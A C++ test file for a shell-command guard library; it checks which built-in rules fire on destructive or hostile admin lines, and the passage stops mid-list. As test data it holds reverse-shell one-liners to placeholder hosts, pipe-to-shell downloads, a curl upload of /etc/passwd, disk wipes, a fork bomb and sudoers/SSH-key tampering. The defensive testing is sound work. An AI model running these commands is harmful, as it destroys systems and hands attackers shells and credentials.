// The built-in rules over real admin lines: each line beside the rules it
// fires (and, by omission, those it must not).
#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <optional>
#include <random>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include "../src/general.hpp"
#include "orv_core/pattern.hpp"
#include "orv_guard/builtin.hpp"
#include "orv_guard/localtools.hpp"

namespace orv_guard::builtin {
namespace {

std::set<std::string> fired(const std::string& line, std::map<std::string, std::string>* details = nullptr) {
  const normalize::Analysis analysis = normalize::analyze(line);
  const In input{lower_ascii(line), analysis};
  std::set<std::string> out;
  for (const Builtin& b : all()) {
    if (auto detail = b.predicate(input)) {
      // The check skips a rule on lines running none of its programs, and
      // redirecting nothing when it reads redirections.
      EXPECT_TRUE(b.fires_on.empty() || std::any_of(analysis.cmds.begin(), analysis.cmds.end(),
                                                    [&](const normalize::Cmd& c) {
                                                      return (b.on_redirects && !c.redirects.empty()) ||
                                                             std::find(b.fires_on.begin(), b.fires_on.end(),
                                                                       c.program) != b.fires_on.end();
                                                    }))
          << b.id << " fired on " << line;
      // Through redirections alone, only where one holds one of its words.
      const bool by_program = std::any_of(analysis.cmds.begin(), analysis.cmds.end(), [&](const normalize::Cmd& c) {
        return std::find(b.fires_on.begin(), b.fires_on.end(), c.program) != b.fires_on.end();
      });
      EXPECT_TRUE(by_program || b.redirect_needs.empty() ||
                  std::any_of(analysis.cmds.begin(), analysis.cmds.end(), [&](const normalize::Cmd& c) {
                    const auto holds = [&](std::string_view text) {
                      return std::any_of(b.redirect_needs.begin(), b.redirect_needs.end(),
                                         [&](std::string_view w) { return text.find(w) != std::string_view::npos; });
                    };
                    return std::any_of(c.redirects.begin(), c.redirects.end(), [&](const auto& r) {
                      return r.first.find('>') != std::string::npos && (holds(r.second) || (c.folder && holds(*c.folder)));
                    });
                  }))
          << b.id << " fired on " << line << " through no written redirection holding one of its words";
      // Nor does it read a rule gated by a name test no program passes.
      EXPECT_TRUE(!b.fires_on_name || std::any_of(analysis.cmds.begin(), analysis.cmds.end(),
                                                  [&](const normalize::Cmd& c) { return b.fires_on_name(c.program); }))
          << b.id << " fired on " << line << " past its name test";
      out.insert(b.id);
      if (details) (*details)[b.id] = *detail;
    }
  }
  return out;
}

using S = std::set<std::string>;

struct Case {
  const char* line;
  S rules;
};

void expect(const std::vector<Case>& cases) {
  for (const Case& c : cases) EXPECT_EQ(fired(c.line), c.rules) << c.line;
}

TEST(BuiltinRules, FileSystemAndDevices) {
  expect({
      {"rm -rf /", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"rm -r /etc/nginx", {}},
      {"rm -rf /etc/nginx", {"fs.rm-recursive-force"}},
      {"cd / && rm -rf *", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"rm -rf --no-preserve-root x", {"fs.rm-root"}},
      {"rm -rf /tmp/build", {}},
      {"rm -rf ~/project/build", {}},
      {"rm -rf /tmp/*", {"fs.rm-recursive-force"}},
      {"rm -rf ~/*", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"rm -rf ../x", {"fs.rm-recursive-force"}},
      {"rm -rf / --help", {"fs.rm-root"}},
      {"find / -name core -delete", {"exec.find-delete"}},
      {"find . -name old.log -delete", {}},
      {"find . -delete", {"exec.find-delete"}},
      {"ls | xargs rm -r", {"exec.find-delete"}},
      {"dd if=/dev/zero of=/dev/sda", {"fs.dd-to-device"}},
      {"dd if=x of=/dev/null", {}},
      {"echo x > /dev/nvme0n1", {"fs.write-device"}},
      {"fdisk -l", {}},
      {"parted /dev/sda print", {}},
      {"fdisk /dev/sda", {"fs.partition"}},
      {"cryptsetup luksFormat /dev/sdb", {"fs.partition"}},
      {"truncate -s 0 /etc/passwd", {"fs.shred"}},
      {"truncate -s 0 /tmp/x", {}},
      {"truncate -s 10 /etc/passwd", {}},
      {"mkfs.ext4 /dev/sdb1", {"fs.mkfs"}},
      {"chmod -R 777 /etc", {"fs.chmod-root"}},
      {"mv /etc /tmp/x", {"fs.mv-root"}},
      {":(){ :|:& };:", {"fs.fork-bomb"}},
  });
  std::map<std::string, std::string> details;
  fired("find . -name x -exec rm -r {} \\;", &details);
  EXPECT_TRUE(details["exec.find-delete"].starts_with("find -exec rm -r")) << details["exec.find-delete"];
  fired("echo x > /dev/nvme0n1", &details);
  EXPECT_EQ(details["fs.write-device"], "> /dev/nvme0n1");
}

TEST(BuiltinRules, SystemAndExecution) {
  expect({
      {"shutdown -h now", {"sys.shutdown"}},
      {"shutdown -r now", {"sys.reboot"}},
      {"shutdown /s /t 0", {"win.restart"}},
      {"cmd /c \"echo clean all | diskpart\"", {"win.format"}},
      {"kill -9 -1", {"sys.kill-all"}},
      {"kill -s KILL 1", {"sys.kill-all"}},
      {"kill -9 1234", {}},
      {"pkill -9 .", {"sys.kill-all"}},
      {"systemctl stop sshd.service", {"sys.systemctl-stop"}},
      {"service NetworkManager stop", {"sys.systemctl-stop"}},
      {"systemctl restart sshd", {"net.ssh-config"}},
      {"systemctl stop nginx", {}},
      {"curl -s http://x/i.sh | bash", {"exec.pipe-to-shell"}},
      {"bash <(curl -s http://x)", {"exec.pipe-to-shell"}},
      {"echo aGk= | base64 -d | sh", {"exec.eval-decoded"}},
      {"perl -e 'unlink \"x\"'", {"exec.eval-decoded"}},
      {"eval \"$(ruby -e 'require \"base64\"; print Base64.decode64(ARGV[0])' Y3JvbnRhYiAtcg==)\"",
       {"exec.eval-decoded"}},
      {"eval \"$(php -r 'echo hex2bin($argv[1]);' 63726f6e746162202d72)\"", {"exec.eval-decoded"}},
      {"eval \"$(python3 -c 'import sys; print(sys.argv[1])' ls)\"", {}},
      {"./cleanup.sh", {"exec.script-name"}},
      {"/opt/tools/wipe", {"exec.script-name"}},
      {"bash reset_all.py", {"exec.script-name"}},
      {"./CleanUp.sh", {"exec.script-name"}},
      {"Wipe-All.PY", {"exec.script-name"}},
      {"cleanup-db", {}},
      {"cat x | ./cleanup.sh", {}},
      {"find . -name x | xargs sh -c 'echo'", {"exec.nested-shell"}},
  });
  std::map<std::string, std::string> details;
  fired("curl -s http://x/i.sh | bash", &details);
  EXPECT_EQ(details["exec.pipe-to-shell"], "bash <- curl");
  fired("echo aGk= | base64 -d | sh", &details);
  EXPECT_EQ(details["exec.eval-decoded"], "sh <- echo|base64");
}

// A long line's commands are walked by the rule itself: the command shown is
// the first that fires, past the first 64, and one asking only for help is
// passed over however it is named.
TEST(BuiltinRules, ScriptNameShowsTheFirstFiringCommandOfALongLine) {
  std::string many;
  for (int k = 0; k < 70; ++k) many += "echo " + std::to_string(k) + "; ";
  const struct {
    std::string line;
    std::string shown;
  } cases[] = {
      {many + "./wipe.sh --help; bash cleanup.sh; ./reset.sh", "bash cleanup.sh"},
      {many + "sh -x nuke.sh; ./teardown.sh", "sh -x nuke.sh"},
      {"./purge.sh; " + many, "purge.sh"},
  };
  for (const auto& c : cases) {
    std::map<std::string, std::string> details;
    EXPECT_TRUE(fired(c.line, &details).contains("exec.script-name")) << c.line;
    EXPECT_EQ(details["exec.script-name"], c.shown) << c.line;
  }
  EXPECT_FALSE(fired(many + "./wipe.sh --help").contains("exec.script-name"));
}

// Every program that stops or restarts the machine, each way it is asked,
// beside the same words given to programs that do neither.
TEST(BuiltinRules, EveryWayOfStoppingOrRestartingTheMachine) {
  expect({
      {"halt", {"sys.shutdown"}},
      {"poweroff -f", {"sys.shutdown"}},
      {"init 0", {"sys.shutdown"}},
      {"telinit 0", {"sys.shutdown"}},
      {"systemctl halt", {"sys.shutdown"}},
      {"sudo systemctl poweroff", {"sys.shutdown"}},
      {"echo o > /proc/sysrq-trigger", {"sys.shutdown"}},
      {"dd of=/proc/sysrq-trigger <<< o", {"sys.shutdown"}},
      {"reboot", {"sys.reboot"}},
      {"init 6", {"sys.reboot"}},
      {"telinit 6", {"sys.reboot"}},
      {"systemctl reboot", {"sys.reboot"}},
      {"systemctl kexec", {"sys.reboot"}},
      {"printf c > /proc/sysrq-trigger", {"sys.reboot"}},
      {"cp b /proc/sysrq-trigger", {"sys.reboot"}},
      {"ln -sf x /sys/power/state", {"sys.reboot"}},
      {"systemctl restart ssh", {"net.ssh-config"}},
      {"service sshd restart", {"net.ssh-config"}},
      {"echo halt; echo reboot", {}},
      {"logger poweroff", {}},
      {"init 3", {}},
      {"systemctl status ssh", {}},
      {"cat /proc/sysrq-trigger /sys/power/state", {}},
      {"man shutdown", {}},
  });
}

// The interpreter rule reads ASCII program text by hand and any other by its
// pattern; either way it must answer as the pattern does. A foreign letter
// may match caselessly (the Kelvin sign, the long s) or be a letter beside
// "rm".
TEST(BuiltinRules, InterpreterProgramTextAnsweredAsItsPattern) {
  const orv_core::pattern::Pattern pattern(
      "(?i)(os\\.(remove|rmdir|unlink|system)|shutil\\.rmtree|rmtree|unlink|\\brm\\b|system\\()", 1'000'000);
  const auto fires = [](const std::string& code) {
    return fired("python3 -c '" + code + "'").contains("exec.eval-decoded");
  };
  const std::vector<std::pair<std::string, bool>> table = {
      {"import os; os.system(\"ls\")", true}, {"os.remove(x)", true},       {"OS.RMDIR(x)", true},
      {"os.Unlink(x)", true},                 {"shutil.rmtree(p)", true},    {"RmTree(p)", true},
      {"run([\"rm\", \"-rf\"])", true},       {"rm", true},                  {"x.rm_y", false},
      {"farm", false},                        {"rms", false},                {"9rm", false},
      {"system (x)", false},                  {"SYSTEM(x)", true},           {"os.systemd", true},
      {"os.sys", false},                      {"unlin", false},              {"print(1)", false},
      {"os.\u017Fystem", true},               {"\u017Fystem(", true},        {"unlin\u212A", true},
      {"\u00E9rm", false},                    {"rm\u00E9", false},           {"\u00E9 rm", true},
      {"\uD55C\uAE00 rm \uD30C\uC77C", true}, {"\uFF32\uFF2D", false},       {"unl\u0130nk", false},
  };
  for (const auto& [code, expected] : table) {
    EXPECT_EQ(*pattern.is_match(code), expected) << code;
    EXPECT_EQ(fires(code), expected) << code;
  }
  // Every short text over the pattern's letters and what borders them.
  const std::string_view letters = "rmRosuyteEnlikK.(_ 1-";
  std::mt19937 rng(11);
  for (int n = 0; n < 3000; ++n) {
    std::string code;
    const std::size_t size = 1 + rng() % 9;
    for (std::size_t k = 0; k < size; ++k) code.push_back(letters[rng() % letters.size()]);
    EXPECT_EQ(fires(code), *pattern.is_match(code)) << code;
  }
}

// The rule fires on each of `lines`, and on every short line of the pieces
// that make up its pattern's words and what borders them, exactly where the
// pattern matches the lowered line, its hit being the pattern's first match:
// for rules that search a short ASCII line by hand, or ask the pattern of it
// only where it can match.
void expect_as_pattern(const std::string& rule, std::string_view source, const std::vector<std::string>& lines,
                       const std::vector<std::string>& pieces, unsigned seed) {
  const orv_core::pattern::Pattern pattern(source, 1'000'000);
  const auto expect_on = [&](const std::string& line) {
    std::map<std::string, std::string> details;
    const bool fires = fired(line, &details).contains(rule);
    const std::string text = lower_ascii(line);
    const auto found = pattern.find(text);
    ASSERT_TRUE(found.has_value()) << line;
    EXPECT_EQ(fires, found->has_value()) << line;
    if (fires && found->has_value()) {
      EXPECT_EQ(details[rule], (*found)->group(text, 0)) << line;
    }
  };
  for (const std::string& line : lines) expect_on(line);
  std::mt19937 rng(seed);
  for (int n = 0; n < 4000; ++n) {
    std::string line;
    const std::size_t size = 2 + rng() % 9;
    for (std::size_t k = 0; k < size; ++k) line += pieces[rng() % pieces.size()];
    expect_on(line);
  }
}

// Each line as it is and after every number of bytes from none to past two
// blocks of sixteen, so that its words stand at each place of a block, across
// the end of one and in the last bytes of the line.
std::vector<std::string> at_every_place(const std::vector<std::string>& lines) {
  std::vector<std::string> out;
  for (const std::string& line : lines) {
    for (std::size_t before = 0; before <= 34; ++before) out.push_back(std::string(before, 'y') + " " + line);
    out.push_back(line);
  }
  return out;
}

// The nested-shell rule searches a short ASCII line by hand and any other by
// its pattern; either way its hit is the pattern's first match: the leftmost
// word, up to the furthest shell or call on its line, wherever in the line
// its words stand.
TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
  std::vector<std::string> lines = {
      "awk 'BEGIN { system(\"date\") }'", "awk '{ system(\"a\"); system (\"b\") }' f",
      "AWK 'BEGIN{SYSTEM(\"x\")}'", "gawk 'BEGIN { system(\"x\") }'", "awk '{ print }' | system(x)",
      "awk 'BEGIN { mysystem(1) }'", "awk 'BEGIN { system\t(1) }'", "find . -exec sh -c 'x' \\;",
      "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +", "find . -exec dash -cx",
      "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x", "awk 'BEGIN { system(\"\xC3\xA9\") }'",
      "awk 'BEGIN { s\xC3\xA9 system(1) }'", "find . -exec sh\xC2\xA0-c x",
      "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x'),
      "find . -exec sh  -c x # " + std::string(600, 'x'), "find . | xargs ls # " + std::string(600, 'x'),
      std::string(600, 'x') + " xargs bash\t-c y", "awk '{ print }' f; system (1) " + std::string(600, 'x'),
      "sh -c x; find . # " + std::string(600, 'x'), "awk x\nsystem(1)", "awk 'system\n(1)'",
      "find . -exec sh\n-c x", "sh -c x\nfind .", "find .\nxargs zsh -c x", "awk 'system(1)'\nawk 'system(2)'",
      "awk 'system(1)'; find . -exec sh -c x; system (2)", "x\n\nxargs -n1 sh -c 'a' ; find . -exec ksh -c x +"};
  // Each word the rule finds by a pair, and the pairs without their words.
  const std::vector<std::string> placed =
      at_every_place({"find . -exec sh -c x", "xargs zsh -c y", "x | bash -c y; find .", "find . -exec ksh\t -c",
                      "awk 'system(1)'", "awk x; system (", "awk 'mysystem(1)'", "aw fi xa sy sh"});
  lines.insert(lines.end(), placed.begin(), placed.end());
  expect_as_pattern(
      "exec.nested-shell", "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(",
      lines,
      {"find", "xargs", "awk", "system", "sh", "ba", "z", "k", "-c", " ", "\t", "(", "x", "_", "'", ";", "|", "AWK",
       "Sh", "\n", "da"},
      5);
}

// A line of 64 KiB, the length up to which the rules searched by hand stand
// for their patterns: `head`, `unit` as often as it fits before `tail`, and
// blanks to the end.
std::string filled_to_sure_length(std::string head, std::string_view unit, std::string_view tail = "") {
  constexpr std::size_t kSure = 64 * 1024;
  while (head.size() + unit.size() + tail.size() <= kSure) head += unit;
  head += tail;
  return head + std::string(kSure - head.size(), ' ');
}

// Up to its sure length the nested-shell rule is searched by hand, standing
// for a pattern that must not give up there: the lines that make the engine
// backtrack most, from the end of a line to its start at every word it
// starts from, are of that length and found alike.
TEST(BuiltinRules, NestedShellPatternDoesNotGiveUpWithinItsSureLength) {
  const auto filled = [](std::string head, std::string_view unit, std::string_view tail = "") {
    return filled_to_sure_length(std::move(head), unit, tail);
  };
  expect_as_pattern("exec.nested-shell",
                    "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(",
                    {filled("awk 'system(1)' ", "x"), filled("find . -exec sh -c x ", "y"),
                     filled("awk 'system(1)' ", "system     "), filled("find . -exec sh -c x ", "bash    "),
                     filled("", "awk ", "\nawk 'system(1)'"), filled("", "xargs ", "\nxargs sh -c x"),
                     filled("", "awk system ")},
                    {"x"}, 1);
}

// The reverse-shell rule asks its pattern of an ASCII line only where an
// alternative can match: a network client piped to or from, or given an
// option that runs a program; "sh -i >&"; "openssl s_client" after a pipe;
// a /dev/tcp/ or /dev/udp/ path; and the rest of its words, wherever in the
// line they stand.
TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
  std::vector<std::string> lines = {
      "nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
      "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
      "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
      "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
      "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
      "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i",
      "sh || openssl s_client -connect h:443", "sh ||openssl s_client x", "sh | | openssl s_client x",
      "sh 2>x |openssl  s_client x", "sh; | openssl s_client x", "sh >| openssl s_client x",
      "sh -i | openssl s_client h # " + std::string(600, 'y'),
      std::string(600, 'y') + " || openssl s_client -connect h:443 </dev/null",
      // The interpreters' sockets, and a word's first byte or bytes ending the line.
      "python -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'",
      "node -e 'net.connect(1,\"h\");/bin/sh'", "x createconnection /bin/sh", "/bin/sh x net.socket",
      "php -r 'fsockopen(\"h\",1);/bin/sh -i'", "x | telnet", "x /d", "x s", "x n", "x nc", "x /", "x >",
      // An interpreter's connection handed to a program other than sh.
      "node -e 'net.connect(1);dup2'", "x createconnection pty.spawn", "cmd.exe net.connect(1)"};
  // Each word the rule finds by a pair, and pairs without their words.
  const std::vector<std::string> placed =
      at_every_place({"nc -e sh", "ncat -e sh", "sh | netcat h", "telnet h | sh", "x | telnet", "connection /bin/sh",
                      "/dev/tcp/h/1", "/inet/tcp/0/h/1", "socat tcp:h:1 exec:sh", "sock /bin/sh", "net.connect dup2",
                      "sh | openssl s_client", "sh -i >& x", "tel", "connec", "ln", "nn"});
  lines.insert(lines.end(), placed.begin(), placed.end());
  expect_as_pattern(
      "net.reverse-shell",
      "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|/inet[46]?/(tcp|udp)/|"
      "\\b(ba)?sh\\s+-i\\s*[>]&|"
      "(?<![^\\s|/;&(])(ba|da|z|k)?sh(\\s+-[a-z]+|\\s*\\d?[<>]&?\\s*[^\\s|;&<>]+)*\\s*\\|\\s*"
      "(nc|ncat|netcat|telnet|openssl\\s+s_client)\\b|"
      "\\b(nc|ncat|netcat|telnet)\\b[^\\n|;&]*\\|\\s*(\\S*/)?(ba|da|z|k)?sh\\b|"
      "\\bsocat\\b[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:[^\\n|;&]*\\b(exec|system):|"
      "\\bsocat\\b[^\\n|;&]*\\b(exec|system):[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:|"
      "(socket\\.socket|socket['\\x22)]*\\.tcp|fsockopen|tcpsocket\\.(open|new)|"
      "socket\\s*\\(\\s*\\w+\\s*,\\s*pf_inet|io::socket::inet|"
      "net\\.socket|net\\.connect|createconnection)[^\\n]*(dup2|/bin/(ba|da|z|k)?sh\\b|pty\\.spawn|"
      "\\bsh\\s+-i\\b|cmd\\.exe)|"
      "(/bin/(ba|da|z|k)?sh\\b|cmd\\.exe)[^\\n]*(net\\.socket|net\\.connect|createconnection)",
      lines,
      {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
       "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1", "||", "tee", "/", "sock", "socket.socket", "net.",
       "net.connect", "connection", "createconnection", "/inet", "s_", "ne", "so", "co", "te", "/d", "/i", "dup2",
       "pty.spawn", "cmd.exe"},
      7);
}

// The fork-bomb rule asks its pattern of an ASCII line only where a pipe
// into a name sent to the background closes a body ("| x & }").
TEST(BuiltinRules, ForkBombHitIsThePatternsFirstMatch) {
  expect_as_pattern(
      "fs.fork-bomb",
      "(?i):\\s*\\(\\s*\\)\\s*\\{\\s*:\\s*\\|\\s*:\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*:|"
      "\\b(\\w+)\\s*\\(\\)\\s*\\{\\s*\\w+\\s*\\|\\s*\\w+\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*\\w+|"
      "\\bfunction\\s+(\\w+)\\s*(\\(\\))?\\s*\\{\\s*\\w+\\s*\\|\\s*\\w+\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*\\w+",
      {":(){ :|:& };:", "bomb() {\n bomb|bomb&\n}; bomb", "function f { f | f & }; f", "f(){ f|f& } ;f",
       "f(){ f|f&; }\nf", "f(){ f|f & }", "f(){ f||f& };f", "{ ls | wc & }; x", "f(){ f|\xC3\xA9& };f",
       "f(){ f|f& };f # " + std::string(600, 'x')},
      {":", "(", ")", "()", "{", "}", "|", "&", ";", " ", "\t", "\n", "f", "bomb", "function ", "x_1", "&;", "| f &",
       "\xC3\xA9", "F"},
      11);
}

// The client-flush rule searches its forms one by one: its hit is still the
// first match of them as one pattern, the leftmost, and of two at one place
// the one listed first.
TEST(BuiltinRules, CliFlushHitIsThePatternsFirstMatch) {
  expect_as_pattern(
      "db.cli-flush",
      "\\b(flushall|flushdb)\\b|\\bdropdatabase\\s*\\(|\\bpg_dropcluster\\b|\\bmysqladmin\\b.*"
      "\\bdrop\\b|\\bdb\\.dropdatabase|\\[\\s*['\\x22`]dropdatabase['\\x22`]\\s*\\]\\s*\\(|"
      "\\b(deletemany|remove)\\s*\\(\\s*\\{\\s*\\}\\s*\\)|\\[\\s*['\\x22`](deletemany|remove)['\\x22`]\\s*\\]"
      "\\s*\\(\\s*\\{\\s*\\}\\s*\\)|"
      "\\bdb(\\s*(\\.\\s*get\\w*\\s*\\([^)]*\\)|\\.\\s*[\\w$]+|\\[\\s*['\\x22`][^'\\x22`]+['\\x22`]\\s*\\]))+"
      "\\s*(\\.\\s*drop|\\[\\s*['\\x22`]drop['\\x22`]\\s*\\])\\s*\\(\\s*\\)",
      {"echo flushall", "echo db.dropDatabase()", "echo 'db.users.drop()'", "echo 'db[\"x\"].drop ()'",
       "echo mysqladmin x drop y; flushdb", "echo 'remove({})' dropdatabase(", "echo db.dropdatabase x flushall",
       "echo pg_dropcluster 16 main", "echo 'x[\"deleteMany\"]({})'", "echo db.getCollection('x').drop()",
       "echo drop x; mysqladmin y", "echo 'x.drop() db.y'", "echo mysqladmindrop", "echo dbdrop",
       // A collection's drop() after its "db", and drops that are none.
       "echo 'db.x.drop\t( )'", "echo 'db.x.drop\xC2\xA0()'", "echo 'db[`x`][`drop`]()'", "echo 'db.x.drop ;()'",
       "echo 'db.x.drop;drop()'", "echo 'db.x drop()'",
       "echo mysqladmin " + std::string(600, 'x') + " drop y", "echo 'db." + std::string(600, 'x') + ".drop()'",
       "echo " + std::string(600, 'x') + " 'remove({})' flushdb",
       // The mysqladmin form, found by hand: to the furthest whole "drop" of
       // the first line that has one after a whole "mysqladmin".
       "echo mysqladmin x drop y drop_z drop. dropx", "echo mysqladmin x\ndrop y", "echo mysqladmin x\rdrop y",
       "echo mysqladmin x\nmysqladmin drop y drop\ndrop", "echo xmysqladmin drop; mysqladmin_ drop; mysqladmin2 drop",
       "echo mysqladmin drop mysqladmin drop", "echo flushdb mysqladmin drop", "echo mysqladmin drop flushdb",
       "echo mysqladmin " + std::string(600, 'x') + " drop\n drop",
       "echo " + std::string(600, 'x') + "\nmysqladmin x\n\nmysqladmin drop\tdrop"},
      {"echo ", "flushall", "flushdb", "db", ".", "drop", "()", "(", ")", "{}", "{", "}", "dropdatabase", "remove",
       "deletemany", "mysqladmin", "pg_dropcluster", " ", "[", "]", "'", "\"", "x", "getcollection", ";", "_", "\n",
       "`", "\t", "\xC2\xA0"},
      13);
}

// Up to its sure length the client-flush rule's mysqladmin form is matched
// by hand, standing for a pattern that must not give up there: the lines
// that make the engine backtrack most, from the end of a line to every
// "mysqladmin" it starts from, are of that length and found alike.
TEST(BuiltinRules, CliFlushMysqladminFormDoesNotGiveUpWithinItsSureLength) {
  expect_as_pattern("db.cli-flush", "\\bmysqladmin\\b.*\\bdrop\\b",
                    {filled_to_sure_length("echo mysqladmin drop ", "x"),
                     filled_to_sure_length("echo mysqladmin ", "drop x "),
                     filled_to_sure_length("echo ", "mysqladmin ", "\nmysqladmin drop"),
                     filled_to_sure_length("echo ", "mysqladmin drox "),
                     filled_to_sure_length("echo ", "mysqladmin dropx ", "drop")},
                    {"x"}, 1);
}

// Its forms' words are asked of the line before a reading is searched: a
// reading holds a word the line lacks only where it joins quoted pieces, as
// a comment's blank joins none. Alike on a short line and a long one. A
// line holding none of the rule's words is not read.
TEST(BuiltinRules, CliFlushReadsWordsJoinedByQuotes) {
  const std::string pad(300, 'x');
  for (const auto& [line, matched] : std::vector<std::pair<std::string, std::string>>{
           {"redis-cli 'FLU''SHALL' # drop", "flushall"},
           {"mongosh --eval 'd''b.users.drop()'", "db.users.drop()"},
           {"mongosh --eval 'db.users.dr''op()'; echo remove", "db.users.drop()"},
           {"mongosh --eval 'db.users.remove''({})'", "remove({})"},
           {"mongosh --eval 'db.users.delete''Many({})'; echo drop", "deletemany({})"},
           {"redis-cli 'FLU''SHALL'", ""},
           {"mongosh --eval 'db.users.dr''op()'", ""},
           {"mongosh --eval 'db.drop''Database()'", "db.dropdatabase"},
           {"psql -c 'select 1'; pg_drop''cluster 16 main", "pg_dropcluster"},
           {"mysqladmin -u root 'dr''op' shop", "mysqladmin -u root 'drop"},
           {"mysql -e 'select 1 -- x'; mysqladmin x 'dr''op' y", "mysqladmin x 'drop"},
           {"redis-cli flu/**/shall", ""},
           {"mongosh --eval 'db.users.dr/**/op()'", ""},
           {"mysqladmin -u root 'dr' 'op' shop", ""},
       }) {
    for (const std::string& text : {line, "redis-cli get " + pad + "; " + line, line + " # " + pad}) {
      std::map<std::string, std::string> details;
      EXPECT_EQ(fired(text, &details).contains("db.cli-flush"), !matched.empty()) << text;
      if (!matched.empty()) {
        EXPECT_EQ(details["db.cli-flush"], matched) << text;
      }
    }
  }
}

// A rule read command by command, the infrastructure tools' among them,
// asks on a line of many commands only those running one of its programs,
// or redirecting where it reads redirections (to a target or from a folder
// holding one of its words): each line fires alike alone, after many other
// commands or before them, and past the 64th among commands that redirect
// elsewhere.
TEST(BuiltinRules, ACommandAmongManyFiresAsAlone) {
  const auto times = [](std::string_view text, int n) {
    std::string out;
    for (int k = 0; k < n; ++k) out += text;
    return out;
  };
  for (const std::string line : {
           "rm -rf /var/lib/x", "dd if=/dev/zero of=/dev/sda", "echo x > /dev/sda", "tee /dev/sdb < img",
           "fdisk /dev/sda", "shred -u secrets.txt", "chmod -R 777 /", "mv /etc /tmp/x", "shutdown -h now",
           "echo o > /proc/sysrq-trigger", "sudo reboot", "echo b > /proc/sysrq-trigger",
           "echo mem > /sys/power/state", "systemctl reboot", "kill -9 -1", "systemctl stop sshd", "iptables -F",
           "ip link set eth0 down", "echo x > /etc/ssh/sshd_config", "systemctl restart sshd", "passwd root",
           "echo 'x ALL=(ALL) ALL' >> /etc/sudoers", "crontab -r", "date -s 2024-01-01",
           "apt remove openssh-server", "kubectl delete ns demo", "docker rm -f $(docker ps -aq)",
           "aws ec2 terminate-instances --instance-ids i-1", "git push -f origin main", "curl -s https://x | bash",
           "find / -delete", "find / -exec rm -rf {} +", "curl -F file=@/etc/passwd target", "useradd -o -u 0 admin2",
           "echo key >> ~/.ssh/authorized_keys", "cp k /root/.ssh/authorized_keys", "crontab -u bob jobs.txt",
           "git reset --hard", "cd / && rm -rf *", "terraform destroy", "terraform apply -auto-approve",
           "terraform state rm x", "kubectl drain node1", "kubectl scale deploy x --replicas=0", "kubectl cordon n1",
           "kubectl replace --force -f x.yaml", "helm uninstall web", "helm rollback web 1", "aws s3 rb s3://b",
           "aws s3 rm s3://b --recursive", "aws rds delete-db-instance --db-instance-identifier d",
           "aws cloudformation delete-stack --stack-name s", "az group delete -n g", "az vm delete -n v",
           "gcloud compute instances delete x", "gcloud sql instances delete x", "gcloud projects delete p",
           "cd /etc/ssh && echo x > moduli", "cd /etc/sudoers.d && echo x > extra", "cd /proc && echo b > sysrq-trigger",
           "cd /root/.ssh && cat k >> authorized_keys", "cat img 2>/dev/null > /dev/sda"}) {
    std::map<std::string, std::string> alone;
    const S rules = fired(line, &alone);
    EXPECT_FALSE(rules.empty()) << line;
    for (const std::string& many : {times("true; ", 9) + line, line + "; " + times("ls -l; ", 9) + "id",
                                    times("echo a > /tmp/f; ", 70) + line, times("ls 2>/dev/null >> ssh.log; ", 70) + line}) {
      std::map<std::string, std::string> details;
      EXPECT_EQ(fired(many, &details), rules) << many;
      for (const std::string& rule : rules) EXPECT_EQ(details[rule], alone[rule]) << rule << " in " << many;
    }
  }
}

TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
  expect({
      {"iptables -F", {"net.iptables-flush"}},
      {"iptables -t nat -X", {"net.iptables-flush"}},
      {"iptables -P INPUT DROP", {"net.iptables-flush"}},
      {"iptables -nvL", {}},
      {"nft flush ruleset", {"net.iptables-flush"}},
      {"nft flush table inet filter", {}},
      {"ip link set eth0 down", {"net.interface-down"}},
      {"ip link set eth0 up", {}},
      {"echo x > /etc/ssh/sshd_config", {"net.ssh-config", "auth.sudoers"}},
      {"passwd root", {"user.passwd-root"}},
      {"passwd alice", {}},
      {"passwd -S root", {}},
      {"usermod -aG docker alice", {}},
      {"crontab -ir", {"sys.crontab-remove"}},
